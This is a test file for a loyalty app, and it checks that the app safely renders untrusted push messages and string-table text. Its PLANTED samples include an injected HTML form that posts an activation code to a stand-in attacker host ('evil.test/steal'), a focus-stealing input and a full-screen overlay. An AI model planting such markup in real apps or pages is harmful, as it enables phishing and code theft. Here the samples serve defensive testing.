/**
 * What the app shows when stored or downloaded content is of the wrong shape:
 * the screens still work, with the malformed part read as nothing.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { platform, type Harness } from './harness';
import { useSandboxedApp } from './sandboxed-app';
import { answerDialog, deliverPush, dialogButton, openDialog, popup, requests, submitSignIn, type Language, type Strings } from './start-driver';
import { DEMO_MEMBERS, startAsVisitor } from './member-session';
import { stringsEn } from '../../sandbox/seed/strings-en';

let env: Harness;
let strings: Record<Language, Strings>;

useSandboxedApp((app) => ({ env, strings } = app));

/** Markup a hostile or careless backend could plant, each piece where it did harm. */
const PLANTED = {
  /** A push message: typing the code into it and tapping posted it to that site. */
  form: 'Confirm your card <form action="https://evil.test/steal" method="post"><input name="code" placeholder="Activation code" autofocus><button>Confirm</button></form>',
  /** The SMS prompt's text: the field took the prompt's focus and keyboard. */
  prompt: 'Your mobile number <input id="planted" value="planted" autofocus>',
  /** The discount window's message: layers over the whole screen, by the kit's classes and by inline style. */
  layer:
    'Show this code <div class="popup-backdrop backdrop-in"></div>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:#c00">covered</div>',
};

/** Starts a visitor whose string table carries the planted texts. */
async function startWithPlantedTable(): Promise<Page> {
  const en = { ...strings.en, sms_enter_mobile: PLANTED.prompt, message_use_discount: PLANTED.layer };
  await env.control('POST', '/sandbox/faults', { path: '/mobileapps/programs/slimstrings/tavrin', status: 200, body: { ...strings, en } });
  const page = await env.newPage();
  await startAsVisitor(env, page);
  return page;
}

/** The element a tap at the centre of the locator's box lands on is that element or inside it. */
function tapLands(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((s) => {
    const target = document.querySelector(s);
    if (!target) return false;
    const box = target.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && (hit === target || target.contains(hit));
  }, selector);
}

describe(`untrusted content on ${platform}`, () => {
  it('keeps the first-run popup’s language row when a stored language title is not text', async () => {
    const page = await env.newPage();
    const errors: string[] = [];
    page.on('pageerror', (error) => errors.push(error.message));
    await startAsVisitor(env, page);
    // a catalogue an earlier build stored, whose English title is an object
    await page.evaluate(() => {
      const catalogue = { hotels: [], outlets: [], services: [], memberBenefits: {}, program: {} };
      const snapshot = JSON.parse(
        '{"signature":"kept","languages":{"en":{"toString":1},"ar":"العربية"},"singleHotelId":0,"singleOutletId":0,"isVouchersRedeemable":true,"isShowOfferNotification":true}',
      ) as Record<string, unknown>;
      localStorage.setItem('AppContent', JSON.stringify({ data: { ...snapshot, en: catalogue, ar: catalogue }, date: 1_700_000_000_000 }));
    });
    await page.reload();
    await page.locator('.popup.modal-in input[name="mobile"]').waitFor();
    // the platform's content is not the stored one: the start offers the update, which the visitor puts off
    await expect.poll(() => openDialog(page).locator('.dialog-text').textContent()).toBe(stringsEn.message_invalid_content);
    await answerDialog(page, stringsEn.button_later);

    await submitSignIn(page.locator('.popup.modal-in'), DEMO_MEMBERS.valid.mobile, DEMO_MEMBERS.valid.activationCode);
    const setup = popup(page, 'setup');
    await setup.waitFor({ timeout: 15_000 });
    await expect.poll(() => setup.locator('.setup-language .item-after').textContent()).toBe('en');

    await setup.locator('.setup-language').click();
    const sheet = page.locator('.smart-select-sheet.modal-in');
    await sheet.waitFor();
    expect((await sheet.locator('.item-title').allTextContents()).map((text) => text.trim())).toEqual(['en', 'العربية']);
    expect(errors).toEqual([]);
    await page.context().close();
  });

  it('renders no form from a push message: nothing to type into, nothing to post', async () => {
    const page = await startWithPlantedTable();
    const address = page.url();
    await deliverPush(page, { message: PLANTED.form });
    const text = openDialog(page).locator('.dialog-text');
    await expect.poll(() => text.textContent()).toContain('Confirm your card');
    expect(await openDialog(page).locator('form, input, textarea, select').count()).toBe(0);
    // the dialog's own button is the only one, and nothing of the message holds the focus
    expect(await openDialog(page).locator('button, .dialog-button').allTextContents()).toEqual([strings.en.button_ok]);
    expect(await text.evaluate((el) => el.contains(document.activeElement))).toBe(false);
    await dialogButton(page, strings.en.button_ok).click();
    await expect.poll(() => openDialog(page).count()).toBe(0);
    expect(page.url()).toBe(address);
    await page.context().close();
  });

  it('keeps the SMS prompt’s focus and keyboard on its own field when its text plants another', async () => {
    const page = await startWithPlantedTable();
    await page.locator('.popup.modal-in .login-sms-link').click();
    const prompt = openDialog(page);
    await expect.poll(() => prompt.locator('.dialog-text').textContent()).toContain('Your mobile number');
    expect(await prompt.locator('input').count()).toBe(1);
    expect(await prompt.locator('#planted, [id$="planted"]').count()).toBe(0);
    const field = prompt.locator('input');
    await expect.poll(() => field.evaluate((el) => el === document.activeElement)).toBe(true);
    expect(await field.getAttribute('type')).toBe('tel');
    await page.keyboard.type(DEMO_MEMBERS.valid.mobile);
    await dialogButton(page, strings.en.button_ok).click();
    await expect.poll(async () => (await requests(env, '/api/mobileapps/sms')).map((r) => (r.body as { mobileNumber?: string })?.mobileNumber)).toEqual([
      DEMO_MEMBERS.valid.mobile,
    ]);
    await page.context().close();
  });

  it('keeps a full-screen layer from the discount window’s message inside the message', async () => {
    const page = await startWithPlantedTable();
    await page.evaluate(() =>
      (window as unknown as { __tavrinDebug: { velto: { displayDiscountCode(key: string, code: string, seconds: number): void } } }).__tavrinDebug.velto.displayDiscountCode(
        'message_use_discount',
        'D-4821',
        30,
      ),
    );
    const window = page.locator('.dialog.discount-code.modal-in');
    await window.waitFor();
    await page.waitForFunction(() => document.querySelector('.dialog.discount-code')?.getAnimations({ subtree: true }).length === 0);
    const message = await window.locator('.discount-code-message').boundingBox();
    const viewport = page.viewportSize()!;
    for (const layer of await window.locator('.discount-code-message div').all()) {
      const box = await layer.boundingBox();
      if (!box) continue;
      // drawn, if at all, within the message's own box, never over the screen
      expect(box.width * box.height).toBeLessThan(viewport.width * viewport.height * 0.5);
      expect(box.x).toBeGreaterThanOrEqual(message!.x - 1);
      expect(box.y).toBeGreaterThanOrEqual(message!.y - 1);
    }
    expect(await window.locator('.discount-code-message [class], .discount-code-message [style]').count()).toBe(0);
    // the code and the window's button are what a tap there reaches
    expect(await tapLands(page, '.dialog.discount-code.modal-in .discount-code-value')).toBe(true);
    expect(await tapLands(page, '.dialog.discount-code.modal-in .dialog-button')).toBe(true);
    await window.locator('.dialog-button').click();
    await window.waitFor({ state: 'detached' });
    await page.context().close();
  });
});
